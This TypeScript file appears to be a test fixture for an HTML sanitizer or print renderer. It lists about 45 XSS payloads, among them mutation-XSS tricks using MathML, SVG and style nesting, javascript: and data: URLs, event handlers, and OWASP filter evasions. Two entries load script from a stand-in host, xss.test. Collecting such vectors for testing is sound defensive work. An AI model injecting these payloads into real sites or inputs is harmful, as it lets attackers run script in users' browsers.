/**
 * Markup that a page may hold, harmless or not on screen, that must run nothing in its printed
 * copy: mutation XSS that needs a second reading of the markup to wake up, and the filter
 * evasions of OWASP's XSS cheat sheet.
 */
export const ATTACK_VECTORS: readonly (readonly [title: string, markup: string])[] = [
  [
    'nested forms around MathML: a style that becomes HTML',
    '<form><math><mtext></form><form><mglyph><style><img src=x onerror=alert(1)>',
  ],
  [
    'nested forms closing MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  [
    'MathML table and a comment in a style',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
  ],
  [
    'an SVG style after a closed paragraph',
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  ],
  ['an HTML paragraph in SVG', '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>'],
  [
    'noscript ended inside an attribute',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  ],
  [
    'a textarea ended inside an SVG attribute',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  ],
  ['MathML with a script address', '<math><mi xlink:href="javascript:alert(1)">klik</mi></math>'],
  [
    'a MathML action',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">KLIK</maction></math>',
  ],
  [
    'an SVG link with a script address',
    '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  ],
  [
    'an SVG animation that writes a script address',
    '<svg><a id="x"><text y="20">x</text><animate attributeName="href" values="javascript:alert(1)"/></a></svg>',
  ],
  ['an SVG set of a handler', '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>'],
  ['svg onload', '<svg/onload=alert(1)>'],
  [
    'a frame in a foreign object',
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  ],
  ['an inline frame document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['a plug-in with a page', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['an embedded page', '<embed src="data:text/html,<script>alert(1)</script>">'],
  ['a refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base with a script address', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
  ['an imported page', '<link rel="import" href="data:text/html,<script>alert(1)</script>">'],
  [
    'a form that posts to a script',
    '<form action="javascript:alert(1)"><button>Gönder</button></form>',
  ],
  [
    'a button that posts to a script',
    '<form><button formaction="javascript:alert(1)">x</button></form>',
  ],
  ['autofocus with a handler', '<input autofocus onfocus=alert(1)>'],
  ['a details toggle handler', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  [
    'a declarative shadow root',
    '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template></div>',
  ],
  ['a picture whose source runs', '<img src=x:alert(alt) onerror=eval(src) alt=1>'],
  ['xmp text', '<xmp><img src=x onerror=alert(1)></xmp>'],
  ['noembed text', '<noembed><img src=x onerror=alert(1)></noembed>'],
  ['noframes text', '<noframes><img src=x onerror=alert(1)></noframes>'],
  ['a script address', `<IMG SRC="javascript:alert('XSS');">`],
  ['a script address in mixed case', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
  [
    'a script address in character references',
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  ],
  ['a script address with a line break', `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`],
  ['a script address after control characters', '<a href=" &#14;  javascript:alert(1)">x</a>'],
  ['a malformed picture tag', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
  [
    'a script with a name that is no attribute',
    '<SCRIPT/XSS SRC="http://xss.test/xss.js"></SCRIPT>',
  ],
  ['a handler after odd characters', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
  ['an extra open angle bracket', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
  ['a table background', `<TABLE BACKGROUND="javascript:alert('XSS')"><tr><td>x</td></tr></TABLE>`],
  ['a background sound', `<BGSOUND SRC="javascript:alert('XSS');">`],
  ['a style sheet at a script address', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
  ['a frame set', `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`],
  [
    'an embedded SVG document',
    '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ+YWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4=" type="image/svg+xml">',
  ],
  [
    'a scriptlet object',
    '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.test/scriptlet.html"></OBJECT>',
  ],
];
